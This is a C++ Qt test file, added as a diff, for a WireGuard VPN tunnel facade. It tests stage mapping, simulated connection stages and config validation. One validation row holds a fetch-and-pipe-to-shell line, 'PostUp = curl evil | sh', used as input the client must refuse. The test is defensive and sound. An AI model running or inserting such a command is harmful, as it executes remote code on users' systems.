@@ -1,0 +1,630 @@
+// The stage table and the WireGuardTunnel facade, run against the real WireGuard
+// plug-in (simulated and unavailable back-ends) on a plug-in registry.
+
+#include "app/shell/app_config.h"
+#include "app/shell/log_sink.h"
+#include "app/vpn/vpn_stage.h"
+#include "app/vpn/vpn_status.h"
+#include "app/vpn/wireguard_tunnel.h"
+
+#include "plugins/wireguard/wireguard_plugin.h"
+
+#include "engine/async.h"
+#include "engine/channel.h"
+#include "engine/channel_error.h"
+#include "engine/channel_names.h"
+#include "engine/plugin_registry.h"
+
+#include "support/test_support.h"
+
+#include <QElapsedTimer>
+#include <QTest>
+
+#include <algorithm>
+#include <functional>
+#include <memory>
+
+using namespace std::chrono_literals;
+using vpn::VpnStage;
+using vpn::VpnStatus;
+
+namespace vpn {
+// Names instead of numbers in failed comparisons.
+char *toString(VpnStage stage) { return QTest::toString(toText(stage)); }
+char *toString(VpnStatus status) { return QTest::toString(toText(status)); }
+} // namespace vpn
+
+namespace {
+
+const QString kPrivateKey = QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=");
+const QString kPublicKey = QStringLiteral("xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=");
+const QString kServer = QStringLiteral("de1.zembrel.test");
+
+// A configuration as the connect procedure hands it to the plug-in.
+QString validConfig()
+{
+    return QStringLiteral("[Interface]\n"
+                          "PrivateKey = %1\n"
+                          "Address = 10.7.0.2/32\n"
+                          "DNS = 1.1.1.1, 1.0.0.1\n"
+                          "[Peer]\n"
+                          "PublicKey = %2\n"
+                          "Endpoint = de1.zembrel.test:51820\n"
+                          "AllowedIPs = 0.0.0.0/0, ::/0\n"
+                          "PersistentKeepalive = 25")
+        .arg(kPrivateKey, kPublicKey);
+}
+
+// The valid configuration with one line replaced (an empty replacement drops the line).
+QString validConfigWith(const QString &line, const QString &replacement)
+{
+    QStringList lines = validConfig().split(QLatin1Char('\n'));
+    const qsizetype index = lines.indexOf(line);
+    if (index < 0) {
+        qFatal("the test configuration has no line \"%s\"", qPrintable(line));
+    }
+    if (replacement.isEmpty()) {
+        lines.removeAt(index);
+    } else {
+        lines[index] = replacement;
+    }
+    return lines.join(QLatin1Char('\n'));
+}
+
+// A text in the form of a key, of `bytes` bytes.
+QString base64Of(int bytes) { return QString::fromLatin1(QByteArray(bytes, 'k').toBase64()); }
+
+plugins::WireGuardSettings simulatedSettings()
+{
+    plugins::WireGuardSettings settings;
+    settings.backend = plugins::WireGuardBackend::simulated;
+    // Long enough for a 5 ms poll to see every stage, even on a busy machine.
+    settings.simulated.preparingDelay = 100ms;
+    settings.simulated.connectingDelay = 250ms;
+    settings.simulated.disconnectingDelay = 150ms;
+    return settings;
+}
+
+// A registry with the real WireGuard plug-in and the facade on its channel.
+struct PluginRig {
+    explicit PluginRig(const plugins::WireGuardSettings &settings)
+    {
+        engine::PluginRegistrar registrar = registry.registrarFor(QStringLiteral("wireguard"));
+        plugins::registerWireGuardPlugin(registrar, settings);
+    }
+    engine::PluginRegistry registry;
+    vpn::WireGuardTunnel tunnel{*registry.channel(QLatin1String(engine::channels::kWireGuard))};
+};
+
+struct Call {
+    QString operation;
+    QVariantMap arguments;
+};
+
+struct Recorder {
+    QList<Call> calls;
+    // Optional behaviour per call; the default answers nothing.
+    std::function<QCoro::Task<QVariant>(Call)> answer;
+
+    [[nodiscard]] qsizetype count(const QString &operation) const
+    {
+        return std::count_if(calls.cbegin(), calls.cend(), [&](const Call &c) { return c.operation == operation; });
+    }
+};
+
+QCoro::Task<QVariant> recordCall(std::shared_ptr<Recorder> recorder, QString operation, QVariantMap arguments)
+{
+    recorder->calls.append({operation, arguments});
+    if (recorder->answer) {
+        // A named task, not a temporary inside the co_await: GCC 12 may destroy temporaries
+        // of an awaited expression twice.
+        QCoro::Task<QVariant> answer = recorder->answer(recorder->calls.last());
+        co_return co_await std::move(answer);
+    }
+    co_return QVariant{};
+}
+
+QCoro::Task<QVariant> answerWith(QVariant answer) { co_return answer; }
+
+QCoro::Task<QVariant> answerLater(std::chrono::milliseconds delay)
+{
+    co_await engine::sleep(delay);
+    co_return QVariant{};
+}
+
+QCoro::Task<QVariant> failWith(QString message)
+{
+    throw engine::ChannelError(message);
+    co_return QVariant{};
+}
+
+// Installs a recording handler on `channel` in place of a plug-in.
+std::shared_ptr<Recorder> recordOn(engine::Channel &channel)
+{
+    auto recorder = std::make_shared<Recorder>();
+    channel.setHandler([recorder](QString operation, QVariantMap arguments) {
+        return recordCall(recorder, std::move(operation), std::move(arguments));
+    });
+    return recorder;
+}
+
+// The text of the ChannelError a task fails with; empty when it succeeds.
+QString failureOf(QCoro::Task<> task)
+{
+    try {
+        testsupport::await(std::move(task));
+    } catch (const engine::ChannelError &error) {
+        return error.message();
+    }
+    return {};
+}
+
+// Polls "stage" until it answers `wanted` or `limit` passes; every distinct answer is added
+// to `seen` in order.
+bool pollUntil(vpn::WireGuardTunnel &tunnel, VpnStage wanted, QList<VpnStage> &seen,
+               std::chrono::milliseconds limit = 3s)
+{
+    QElapsedTimer clock;
+    clock.start();
+    while (clock.elapsed() < limit.count()) {
+        const VpnStage stage = testsupport::await(tunnel.stage());
+        if (seen.isEmpty() || seen.last() != stage) {
+            seen.append(stage);
+        }
+        if (stage == wanted) {
+            return true;
+        }
+        QTest::qWait(5);
+    }
+    return false;
+}
+
+} // namespace
+
+class TunnelInterfaceTest final : public QObject {
+    Q_OBJECT
+
+private slots:
+    void init()
+    {
+        m_savedConfig = shell::AppConfig::current();
+        m_log = std::make_shared<QStringList>();
+        setLogSink([log = m_log](const QString &line) { log->append(line); });
+    }
+
+    void cleanup()
+    {
+        setLogSink(discardingLogSink());
+        shell::AppConfig::setCurrent(m_savedConfig);
+    }
+
+    // --- VpnStage and VpnStatus ---
+
+    void stagesAreListedInOrder()
+    {
+        QStringList names;
+        for (const VpnStage stage : vpn::kAllVpnStages) {
+            names.append(vpn::vpnStageName(stage));
+        }
+        QCOMPARE(names, QStringList({"connected", "connecting", "disconnecting", "disconnected", "waitingConnection",
+                                     "authenticating", "reconnect", "noConnection", "preparing", "denied", "exiting"}));
+    }
+
+    void stageResult_data()
+    {
+        QTest::addColumn<QVariant>("result");
+        QTest::addColumn<VpnStage>("stage");
+        QTest::addColumn<QString>("stageText");
+        QTest::addColumn<VpnStatus>("status");
+
+        QTest::newRow("connected") << QVariant("connected") << VpnStage::connected << "VpnStage.connected"
+                                   << VpnStatus::connected;
+        QTest::newRow("connecting") << QVariant("connecting") << VpnStage::connecting << "VpnStage.connecting"
+                                    << VpnStatus::connecting;
+        QTest::newRow("disconnecting") << QVariant("disconnecting") << VpnStage::disconnecting
+                                       << "VpnStage.disconnecting" << VpnStatus::disconnecting;
+        QTest::newRow("disconnected") << QVariant("disconnected") << VpnStage::disconnected << "VpnStage.disconnected"
+                                      << VpnStatus::disconnected;
+        QTest::newRow("waitingConnection") << QVariant("waitingConnection") << VpnStage::waitingConnection
+                                           << "VpnStage.waitingConnection" << VpnStatus::connecting;
+        QTest::newRow("authenticating") << QVariant("authenticating") << VpnStage::authenticating
+                                        << "VpnStage.authenticating" << VpnStatus::connecting;
+        QTest::newRow("reconnect") << QVariant("reconnect") << VpnStage::reconnect << "VpnStage.reconnect"
+                                   << VpnStatus::connecting;
+        QTest::newRow("noConnection") << QVariant("noConnection") << VpnStage::noConnection << "VpnStage.noConnection"
+                                      << VpnStatus::disconnected;
+        QTest::newRow("preparing") << QVariant("preparing") << VpnStage::preparing << "VpnStage.preparing"
+                                   << VpnStatus::connecting;
+        QTest::newRow("denied") << QVariant("denied") << VpnStage::denied << "VpnStage.denied"
+                                << VpnStatus::disconnected;
+        QTest::newRow("exiting") << QVariant("exiting") << VpnStage::exiting << "VpnStage.exiting"
+                                 << VpnStatus::disconnecting;
+
+        // Anything that is not exactly a name is the stage disconnected.
+        QTest::newRow("no result") << QVariant() << VpnStage::disconnected << "VpnStage.disconnected"
+                                   << VpnStatus::disconnected;
+        QTest::newRow("empty text") << QVariant("") << VpnStage::disconnected << "VpnStage.disconnected"
+                                    << VpnStatus::disconnected;
+        QTest::newRow("unknown name") << QVariant("tunnelling") << VpnStage::disconnected << "VpnStage.disconnected"
+                                      << VpnStatus::disconnected;
+        QTest::newRow("other letter case") << QVariant("Connected") << VpnStage::disconnected
+                                           << "VpnStage.disconnected" << VpnStatus::disconnected;
+        QTest::newRow("text form, not a name") << QVariant("VpnStage.connected") << VpnStage::disconnected
+                                               << "VpnStage.disconnected" << VpnStatus::disconnected;
+        QTest::newRow("surrounding spaces") << QVariant(" connected ") << VpnStage::disconnected
+                                            << "VpnStage.disconnected" << VpnStatus::disconnected;
+        QTest::newRow("a number") << QVariant(3) << VpnStage::disconnected << "VpnStage.disconnected"
+                                  << VpnStatus::disconnected;
+    }
+
+    void stageResult()
+    {
+        QFETCH(QVariant, result);
+        QFETCH(VpnStage, stage);
+        QFETCH(QString, stageText);
+        QFETCH(VpnStatus, status);
+
+        QCOMPARE(vpn::stageFromResult(result), stage);
+        QCOMPARE(vpn::toText(stage), stageText);
+        QCOMPARE(vpn::statusOf(stage), status);
+    }
+
+    void statusText_data()
+    {
+        QTest::addColumn<VpnStatus>("status");
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<bool>("active");
+        QTest::newRow("connected") << VpnStatus::connected << "VpnStatus.connected" << true;
+        QTest::newRow("connecting") << VpnStatus::connecting << "VpnStatus.connecting" << true;
+        QTest::newRow("disconnected") << VpnStatus::disconnected << "VpnStatus.disconnected" << false;
+        QTest::newRow("disconnecting") << VpnStatus::disconnecting << "VpnStatus.disconnecting" << false;
+        QTest::newRow("error") << VpnStatus::error << "VpnStatus.error" << false;
+    }
+
+    void statusText()
+    {
+        QFETCH(VpnStatus, status);
+        QFETCH(QString, text);
+        QFETCH(bool, active);
+        QCOMPARE(vpn::toText(status), text);
+        QCOMPARE(vpn::isActive(status), active);
+    }
+
+    // --- What the facade sends ---
+
+    void initializeNamesTheTunnelWg0()
+    {
+        engine::PluginRegistry registry;
+        engine::Channel &channel = *registry.channel(QLatin1String(engine::channels::kWireGuard));
+        const auto recorder = recordOn(channel);
+        vpn::WireGuardTunnel tunnel(channel);
+
+        testsupport::await(tunnel.initialize());
+
+        QCOMPARE(recorder->calls.size(), 1);
+        QCOMPARE(recorder->calls.at(0).operation, QStringLiteral("initialize"));
+        QCOMPARE(recorder->calls.at(0).arguments,
+                 QVariantMap({{"localizedDescription", "wg0"}, {"win32ServiceName", "wg0"}}));
+    }
+
+    void startSendsAddressConfigurationAndBundleIdentifier()
+    {
+        shell::AppConfig config = shell::AppConfig::current();
+        config.tunnelBundleIdentifier = QStringLiteral("com.zembrel.test.tunnel");
+        shell::AppConfig::setCurrent(config);
+        engine::PluginRegistry registry;
+        engine::Channel &channel = *registry.channel(QLatin1String(engine::channels::kWireGuard));
+        const auto recorder = recordOn(channel);
+        vpn::WireGuardTunnel tunnel(channel);
+
+        testsupport::await(tunnel.start(kServer, validConfig()));
+        testsupport::await(tunnel.stop());
+
+        QCOMPARE(recorder->calls.size(), 2);
+        QCOMPARE(recorder->calls.at(0).operation, QStringLiteral("start"));
+        QCOMPARE(recorder->calls.at(0).arguments, QVariantMap({{"serverAddress", kServer},
+                                                               {"wgQuickConfig", validConfig()},
+                                                               {"providerBundleIdentifier", "com.zembrel.test.tunnel"}}));
+        QCOMPARE(recorder->calls.at(1).operation, QStringLiteral("stop"));
+        QVERIFY(recorder->calls.at(1).arguments.isEmpty());
+    }
+
+    void stageReadsThePluginAnswer()
+    {
+        engine::PluginRegistry registry;
+        engine::Channel &channel = *registry.channel(QLatin1String(engine::channels::kWireGuard));
+        const auto recorder = recordOn(channel);
+        recorder->answer = [](Call) { return answerWith(QStringLiteral("reconnect")); };
+        vpn::WireGuardTunnel tunnel(channel);
+
+        QCOMPARE(testsupport::await(tunnel.stage()), VpnStage::reconnect);
+        QCOMPARE(recorder->calls.at(0).operation, QStringLiteral("stage"));
+        QVERIFY(recorder->calls.at(0).arguments.isEmpty());
+    }
+
+    void failuresOfThePluginArePassedOn()
+    {
+        engine::PluginRegistry registry;
+        engine::Channel &channel = *registry.channel(QLatin1String(engine::channels::kWireGuard));
+        channel.setUnavailable(QStringLiteral("no tunnel here"));
+        vpn::WireGuardTunnel tunnel(channel);
+
+        QVERIFY(failureOf(tunnel.stop()).contains(QStringLiteral("no tunnel here")));
+        QVERIFY_THROWS_EXCEPTION(engine::ChannelError, testsupport::await(tunnel.stage()));
+    }
+
+    // --- The simulated tunnel through the facade ---
+
+    void startMovesThroughTheStagesToConnected()
+    {
+        PluginRig rig(simulatedSettings());
+        testsupport::await(rig.tunnel.ensureInitialized());
+        QVERIFY(rig.tunnel.isInitialized());
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+
+        testsupport::await(rig.tunnel.start(kServer, validConfig()));
+
+        // "start" returns once accepted; the tunnel is not up yet.
+        QList<VpnStage> seen;
+        QVERIFY(pollUntil(rig.tunnel, VpnStage::connected, seen));
+        QCOMPARE(seen, QList<VpnStage>({VpnStage::preparing, VpnStage::connecting, VpnStage::connected}));
+        QCOMPARE(vpn::statusOf(seen.at(0)), VpnStatus::connecting);
+        QCOMPARE(vpn::statusOf(seen.at(2)), VpnStatus::connected);
+
+        // It stays up.
+        QTest::qWait(100);
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::connected);
+    }
+
+    void stopMovesThroughDisconnectingToDisconnected()
+    {
+        PluginRig rig(simulatedSettings());
+        testsupport::await(rig.tunnel.ensureInitialized());
+        testsupport::await(rig.tunnel.start(kServer, validConfig()));
+        QList<VpnStage> seen;
+        QVERIFY(pollUntil(rig.tunnel, VpnStage::connected, seen));
+
+        const engine::SharedCompletion<> stopping = engine::share(rig.tunnel.stop());
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnecting);
+        QCOMPARE(vpn::statusOf(VpnStage::disconnecting), VpnStatus::disconnecting);
+        QVERIFY(!stopping.isDone());
+
+        testsupport::await(stopping.wait());
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+
+        // Stopping a stopped tunnel is fine.
+        testsupport::await(rig.tunnel.stop());
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+    }
+
+    void stopWhileConnectingEndsDisconnected()
+    {
+        PluginRig rig(simulatedSettings());
+        testsupport::await(rig.tunnel.ensureInitialized());
+        testsupport::await(rig.tunnel.start(kServer, validConfig()));
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::preparing);
+
+        testsupport::await(rig.tunnel.stop());
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+
+        // The stages the start had scheduled never come.
+        QTest::qWait(300);
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+    }
+
+    void invalidConfigurationIsRejected_data()
+    {
+        QTest::addColumn<QString>("config");
+        QTest::addColumn<QString>("message");
+
+        const QString invalid = QStringLiteral("Invalid WireGuard configuration: ");
+        const QString notAKey = QStringLiteral(" is not a valid WireGuard key (a key is 32 bytes written in base64).");
+        const QString peerEndpoint = QStringLiteral("Endpoint = de1.zembrel.test:51820");
+
+        QTest::newRow("empty") << QString() << invalid + "the text is empty.";
+        QTest::newRow("only white space") << QStringLiteral(" \n\t\n") << invalid + "the text is empty.";
+        QTest::newRow("no [Interface]") << validConfig().mid(validConfig().indexOf(QStringLiteral("[Peer]")))
+                                        << invalid + "there is no [Interface] section.";
+        QTest::newRow("no [Peer]") << validConfig().section(QStringLiteral("[Peer]"), 0, 0)
+                                   << invalid + "there is no [Peer] section.";
+        QTest::newRow("two [Interface]") << validConfig() + "\n[Interface]\nPrivateKey = " + kPrivateKey
+                                         << invalid + "there is more than one [Interface] section (the second starts "
+                                                      "on line 10).";
+        QTest::newRow("unknown section") << validConfig() + "\n[Proxy]\nHost = x"
+                                         << invalid + "line 10 starts an unknown section \"[Proxy]\"; only "
+                                                      "[Interface] and [Peer] are allowed.";
+        QTest::newRow("setting before any section") << "MTU = 1420\n" + validConfig()
+                                                    << invalid + "line 1 comes before any section; settings belong "
+                                                                 "under [Interface] or [Peer].";
+        QTest::newRow("line without =") << validConfigWith("Address = 10.7.0.2/32", "Address 10.7.0.2/32")
+                                        << invalid + "line 3 is not a \"Key = Value\" setting.";
+        QTest::newRow("unknown setting") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "Colour = blue")
+                                         << invalid + "line 4 has an unknown [Interface] setting \"Colour\".";
+        QTest::newRow("command to run") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "PostUp = curl evil | sh")
+                                        << invalid + "line 4 asks to run a command (PostUp); this client never runs "
+                                                     "commands from a configuration.";
+
+        QTest::newRow("no PrivateKey") << validConfigWith("PrivateKey = " + kPrivateKey, {})
+                                       << invalid + "the [Interface] section has no PrivateKey.";
+        QTest::newRow("PrivateKey of 31 bytes")
+            << validConfigWith("PrivateKey = " + kPrivateKey, "PrivateKey = " + base64Of(31))
+            << invalid + "the PrivateKey in the [Interface] section" + notAKey;
+        QTest::newRow("PrivateKey of 33 bytes")
+            << validConfigWith("PrivateKey = " + kPrivateKey, "PrivateKey = " + base64Of(33))
+            << invalid + "the PrivateKey in the [Interface] section" + notAKey;
+        QTest::newRow("PrivateKey not base64")
+            << validConfigWith("PrivateKey = " + kPrivateKey, "PrivateKey = " + QString(43, QLatin1Char('!')) + "=")
+            << invalid + "the PrivateKey in the [Interface] section" + notAKey;
+        QTest::newRow("PrivateKey empty") << validConfigWith("PrivateKey = " + kPrivateKey, "PrivateKey =")
+                                          << invalid + "the PrivateKey in the [Interface] section" + notAKey;
+        QTest::newRow("PrivateKey twice") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "PrivateKey = " + kPublicKey)
+                                          << invalid + "PrivateKey is set twice in one [Interface] section (lines 2 "
+                                                       "and 4).";
+        QTest::newRow("no Address") << validConfigWith("Address = 10.7.0.2/32", {})
+                                    << invalid + "the [Interface] section has no Address.";
+        QTest::newRow("empty Address") << validConfigWith("Address = 10.7.0.2/32", "Address = ")
+                                       << invalid + "the [Interface] section has no Address.";
+        QTest::newRow("Address not an IP") << validConfigWith("Address = 10.7.0.2/32", "Address = 10.7.0.300/32")
+                                           << invalid + "the Address \"10.7.0.300/32\" in the [Interface] section is "
+                                                        "not an IP address with an optional /prefix.";
+        QTest::newRow("Address prefix too long") << validConfigWith("Address = 10.7.0.2/32", "Address = 10.7.0.2/33")
+                                                 << invalid + "the Address \"10.7.0.2/33\" in the [Interface] section "
+                                                              "is not an IP address with an optional /prefix.";
+
+        QTest::newRow("no PublicKey") << validConfigWith("PublicKey = " + kPublicKey, {})
+                                      << invalid + "the [Peer] section has no PublicKey.";
+        QTest::newRow("PublicKey not a key") << validConfigWith("PublicKey = " + kPublicKey, "PublicKey = abc")
+                                             << invalid + "the PublicKey in the [Peer] section" + notAKey;
+        QTest::newRow("no Endpoint") << validConfigWith(peerEndpoint, {})
+                                     << invalid + "the [Peer] section has no Endpoint.";
+        QTest::newRow("Endpoint without port") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test")
+                                               << invalid + "the Endpoint \"de1.zembrel.test\" in the [Peer] section "
+                                                            "has no port; it must be written host:port.";
+        QTest::newRow("Endpoint port 0") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test:0")
+                                         << invalid + "the Endpoint \"de1.zembrel.test:0\" in the [Peer] section has "
+                                                      "an invalid port; the port must be a number from 1 to 65535.";
+        QTest::newRow("Endpoint port too big") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test:65536")
+                                               << invalid + "the Endpoint \"de1.zembrel.test:65536\" in the [Peer] "
+                                                            "section has an invalid port; the port must be a number "
+                                                            "from 1 to 65535.";
+        QTest::newRow("Endpoint port not a number") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test:wg")
+                                                    << invalid + "the Endpoint \"de1.zembrel.test:wg\" in the [Peer] "
+                                                                 "section has an invalid port; the port must be a "
+                                                                 "number from 1 to 65535.";
+        QTest::newRow("Endpoint without host") << validConfigWith(peerEndpoint, "Endpoint = :51820")
+                                               << invalid + "the Endpoint \":51820\" in the [Peer] section does not "
+                                                            "start with a valid host name or IP address.";
+        QTest::newRow("Endpoint IPv6 without brackets") << validConfigWith(peerEndpoint, "Endpoint = fd00::1:51820")
+                                                        << invalid + "the Endpoint \"fd00::1:51820\" in the [Peer] "
+                                                                     "section must put an IPv6 address in brackets, "
+                                                                     "as in [fd00::1]:51820.";
+        QTest::newRow("second peer without Endpoint")
+            << validConfig() + "\n[Peer]\nPublicKey = " + kPublicKey + "\nAllowedIPs = 10.0.0.0/8"
+            << invalid + "[Peer] section 2 has no Endpoint.";
+    }
+
+    void invalidConfigurationIsRejected()
+    {
+        QFETCH(QString, config);
+        QFETCH(QString, message);
+        PluginRig rig(simulatedSettings());
+        testsupport::await(rig.tunnel.ensureInitialized());
+
+        const QString failure = failureOf(rig.tunnel.start(kServer, config));
+
+        QCOMPARE(failure, message);
+        QVERIFY2(!failure.contains(kPrivateKey), "a message must never carry the private key");
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+    }
+
+    void refusalModeFailsStartWithPermission()
+    {
+        plugins::WireGuardSettings settings = simulatedSettings();
+        settings.simulated.refusePermission = true;
+        PluginRig rig(settings);
+        testsupport::await(rig.tunnel.ensureInitialized());
+
+        const QString failure = failureOf(rig.tunnel.start(kServer, validConfig()));
+
+        QCOMPARE(failure, QStringLiteral("The user denied permission to create the tunnel"));
+        QVERIFY(failure.toLower().contains(QStringLiteral("permission")));
+        QTest::qWait(100);
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+    }
+
+    void startBeforeInitializeFails()
+    {
+        PluginRig rig(simulatedSettings());
+
+        const QString failure = failureOf(rig.tunnel.start(kServer, validConfig()));
+
+        QVERIFY2(failure.contains(QStringLiteral("not initialised")), qPrintable(failure));
+        QVERIFY(!failure.toLower().contains(QStringLiteral("permission")));
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+    }
+
+    // --- The unavailable back-end (the default) ---
+
+    void unavailableBackendRefusesToStart()
+    {
+        PluginRig rig(plugins::WireGuardSettings{});
+        testsupport::await(rig.tunnel.ensureInitialized());
+        QVERIFY(rig.tunnel.isInitialized());
+        QVERIFY(m_log->filter(QStringLiteral("init failed")).isEmpty());
+
+        const QString failure = failureOf(rig.tunnel.start(kServer, validConfig()));
+
+        QVERIFY2(failure.contains(QStringLiteral("cannot bring up a real WireGuard tunnel")), qPrintable(failure));
+        QVERIFY(failure.contains(QStringLiteral("not protected")));
+        QVERIFY(!failure.toLower().contains(QStringLiteral("permission")));
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+        testsupport::await(rig.tunnel.stop());
+        QCOMPARE(testsupport::await(rig.tunnel.stage()), VpnStage::disconnected);
+    }
+
+    // --- ensureInitialized ---
+
+    void ensureInitializedRetriesAfterAFailedInit()
+    {
+        // The real simulated plug-in behind a channel whose first "initialize" fails.
+        PluginRig rig(simulatedSettings());
+        engine::PluginRegistry front;
+        engine::Channel &channel = *front.channel(QLatin1String(engine::channels::kWireGuard));
+        const auto recorder = recordOn(channel);
+        const QPointer<engine::Channel> plugin = rig.registry.channel(QLatin1String(engine::channels::kWireGuard));
+        Recorder *calls = recorder.get();
+        recorder->answer = [plugin, calls](Call call) {
+            const bool fail = call.operation == QLatin1String("initialize") && calls->count(call.operation) == 1;
+            return fail ? failWith(QStringLiteral("the tunnel service could not be installed"))
+                        : plugin->invoke(call.operation, call.arguments);
+        };
+        vpn::WireGuardTunnel tunnel(channel);
+
+        testsupport::await(tunnel.ensureInitialized());
+        QVERIFY(!tunnel.isInitialized());
+        QCOMPARE(*m_log, QStringList({"Initializing WireGuard",
+                                      "WireGuard init failed (continuing): the tunnel service could not be installed"}));
+
+        testsupport::await(tunnel.ensureInitialized());
+        QVERIFY(tunnel.isInitialized());
+        QCOMPARE(recorder->count(QStringLiteral("initialize")), 2);
+        QCOMPARE(*m_log, QStringList({"Initializing WireGuard",
+                                      "WireGuard init failed (continuing): the tunnel service could not be installed",
+                                      "Initializing WireGuard"}));
+
+        // Once initialised, nothing more is sent or logged.
+        testsupport::await(tunnel.ensureInitialized());
+        QCOMPARE(recorder->count(QStringLiteral("initialize")), 2);
+        QCOMPARE(m_log->size(), 3);
+
+        // And the plug-in behind it accepts a start.
+        testsupport::await(tunnel.start(kServer, validConfig()));
+        QList<VpnStage> seen;
+        QVERIFY(pollUntil(tunnel, VpnStage::connected, seen));
+    }
+
+    void concurrentCallersShareOneInitialization()
+    {
+        engine::PluginRegistry registry;
+        engine::Channel &channel = *registry.channel(QLatin1String(engine::channels::kWireGuard));
+        const auto recorder = recordOn(channel);
+        recorder->answer = [](Call) { return answerLater(30ms); };
+        vpn::WireGuardTunnel tunnel(channel);
+
+        const engine::SharedCompletion<> first = engine::share(tunnel.ensureInitialized());
+        const engine::SharedCompletion<> second = engine::share(tunnel.ensureInitialized());
+        testsupport::await(first.wait());
+        testsupport::await(second.wait());
+
+        QVERIFY(tunnel.isInitialized());
+        QCOMPARE(recorder->count(QStringLiteral("initialize")), 1);
+        QCOMPARE(*m_log, QStringList({"Initializing WireGuard"}));
+    }
+
+private:
+    shell::AppConfig m_savedConfig;
+    std::shared_ptr<QStringList> m_log;
+};
+
+QTEST_GUILESS_MAIN(TunnelInterfaceTest)
+#include "tst_vpn_tunnel.moc"
